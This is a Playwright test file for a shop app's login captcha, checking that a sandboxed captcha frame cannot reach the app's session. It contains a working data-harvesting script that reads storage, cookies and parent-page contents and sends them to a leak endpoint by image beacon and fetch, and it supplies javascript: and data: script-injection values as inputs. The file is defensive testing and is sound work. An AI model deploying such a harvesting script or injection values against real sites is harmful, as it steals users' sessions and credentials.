import type { Request } from '@playwright/test'
import { expect, resetShop, screen, test } from './fixtures'
import { captchaFrame, openOverEntry, seedSession, solveSlider, stored } from './steps'

// Runs before the stand-in widget, with its rights: it reads what it can of the app and sends it
// to the shop's host by an image beacon and a no-cors fetch.
const PRYING_WIDGET = `;(function () {
  var found = {}
  function grab(name, read) {
    try {
      found[name] = String(read())
    } catch (e) {
      found[name] = 'refused: ' + (e && e.name)
    }
  }
  grab('localStorage', function () { return JSON.stringify(localStorage) })
  grab('sessionStorage', function () { return JSON.stringify(sessionStorage) })
  grab('cookie', function () { return document.cookie })
  grab('parent.localStorage', function () { return JSON.stringify(parent.localStorage) })
  grab('parent.document', function () { return parent.document.documentElement.outerHTML })
  grab('top.localStorage', function () { return JSON.stringify(top.localStorage) })
  grab('top.location', function () { return top.location.href })
  grab('frameElement', function () { return window.frameElement })
  var report = JSON.stringify(found)
  new Image().src = '/__demo/leak?d=' + encodeURIComponent(report)
  fetch('/__demo/leak', { method: 'POST', mode: 'no-cors', body: report })
})();
`

// 1×1 transparent GIF, so the beacon is answered as a picture.
const PIXEL = Buffer.from('R0lGODlhAQABAIAAAAAAAP///yH5BAEAAAAALAAAAAABAAEAAAIBRAA7', 'base64')

test.beforeEach(async ({ page }) => resetShop(page))

test('a captcha widget that pries into the app finds nothing to send, and the slider still sends the code', async ({
  page,
}) => {
  // A real session must exist first: with empty storage, finding nothing would prove nothing.
  const seeded = await seedSession(page)
  const requests: Request[] = []
  // Attached before any navigation, so the requests of the app's start are recorded too.
  page.on('request', (req) => requests.push(req))
  await page.route('**/__demo/captcha.js', async (route) => {
    // Fetches the genuine widget and puts the prying code in front of it, so the slider still
    // works and the code can still be sent.
    const widget = await route.fetch()
    await route.fulfill({ contentType: 'text/javascript', body: PRYING_WIDGET + (await widget.text()) })
  })
  const leaks: string[] = []
  await page.route('**/__demo/leak**', async (route) => {
    const req = route.request()
    // The image beacon carries its report in the d parameter, the fetch in its body; both end up
    // as the same JSON text.
    leaks.push(
      req.method() === 'GET' ? (new URL(req.url()).searchParams.get('d') ?? '') : (req.postData() ?? ''),
    )
    await route.fulfill({ contentType: 'image/gif', body: PIXEL })
  })

  await openOverEntry(page, '/#/pages/login/login', { visitor: false })
  const login = screen(page, 'pages/login/login')
  await login.getByLabel('手机号').fill('13800002222')
  await login.getByRole('button', { name: '发送验证码' }).click()
  // Set up before the slider is solved, because solving it triggers the request.
  const sent = page.waitForResponse((res) => res.url().includes('/mobileApi/oauth/phone/sendCode'))
  await solveSlider(page)
  expect(await (await sent).json()).toMatchObject({ success: true })
  await expect(captchaFrame(page)).toBeHidden()
  await expect(page.getByRole('alert')).toHaveText('验证码发送成功')

  // The widget ran and reported, twice, and found every door shut.
  await expect.poll(() => leaks.length).toBe(2)
  // The text that grab stores when reading throws: the prefix plus the error's name. A sandboxed
  // frame with an opaque origin gets a SecurityError for storage, cookies and its parent's
  // document.
  const refused = 'refused: SecurityError'
  for (const leak of leaks) {
    // The comparison is exact, so an additional or missing finding fails as well. frameElement
    // does not throw across origins but gives null, which String turns into 'null'.
    expect(JSON.parse(leak)).toEqual({
      localStorage: refused,
      sessionStorage: refused,
      cookie: refused,
      'parent.localStorage': refused,
      'parent.document': refused,
      'top.localStorage': refused,
      'top.location': refused,
      frameElement: 'null',
    })
  }

  // The session is still there for the app, and no request but the app's own calls to the shop
  // carried any of it: not the page, nor its scripts, nor their reports.
  const secrets = [
    seeded.token,
    seeded.refreshToken,
    String(await stored(page, 'tokenMobile')),
    String(await stored(page, 'refreshTokenMobile')),
  ]
  // Guards the search below: a missing value read as 'null' has four characters and fails here,
  // instead of being searched for as if it were a token.
  expect(secrets.every((s) => s.length > 8)).toBe(true)
  const carries = (req: Request) =>
    secrets.some(
      (secret) =>
        req.url().includes(secret) ||
        (req.postData() ?? '').includes(secret) ||
        Object.values(req.headers()).some((value) => value.includes(secret)),
    )
  // Both conditions count: a call to a shop route from inside the captcha frame is not an app
  // call, nor is another path requested by the main page.
  const appCall = (req: Request) =>
    req.frame() === page.mainFrame() && /^\/(mobileApi|clientApi)\//.test(new URL(req.url()).pathname)
  const fromFrame = requests.filter((req) => req.frame() !== page.mainFrame()).map((req) => req.url())
  // Shows that the frame's requests were really recorded; otherwise the next check could pass with
  // nothing to look at.
  expect(fromFrame.length).toBeGreaterThanOrEqual(5)
  // Compares addresses rather than a count, so a failure names the request that carried a token.
  expect(requests.filter((req) => carries(req) && !appCall(req)).map((req) => req.url())).toEqual([])
})

test('the captcha page loads no widget from an address that is not https: or this machine', async ({
  page,
  watch,
}) => {
  await page.goto('/')
  await expect(screen(page, 'pages/index/index')).toBeVisible()
  // An unencrypted remote address and two schemes that carry their code in the address itself.
  const scripts = ['http://cdn.example.com/awsc.js', 'javascript:alert(1)', 'data:text/javascript,alert(1)']
  for (const [i, script] of scripts.entries()) {
    // Hosted as the app hosts it, with the address in its host values.
    await page.evaluate(
      ({ id, src }) => {
        const frame = document.createElement('iframe')
        // Without allow-same-origin the frame gets an opaque origin, cut off from the app's
        // storage.
        frame.setAttribute('sandbox', 'allow-scripts')
        // The frames stay in the page from one round to the next, so each needs its own mark to be
        // found by.
        frame.dataset.probe = id
        frame.src = src
        document.body.append(frame)
      },
      {
        id: String(i),
        src: `/hybrid/html/awsc-verify.html#${new URLSearchParams({ appkey: 'K', scene: 'nc_login_h5', script })}`,
      },
    )
    const captcha = page.frameLocator(`iframe[data-probe="${i}"]`)
    await expect(captcha.getByText('验证组件加载失败，请关闭后重试')).toBeVisible()
    // Checked after the failure message, when the page has already decided not to load the widget.
    await expect(captcha.getByRole('slider')).toHaveCount(0)
  }
  // Covers all three rounds: the http: address must not even have been requested.
  expect(watch.foreignRequests).toEqual([])
})
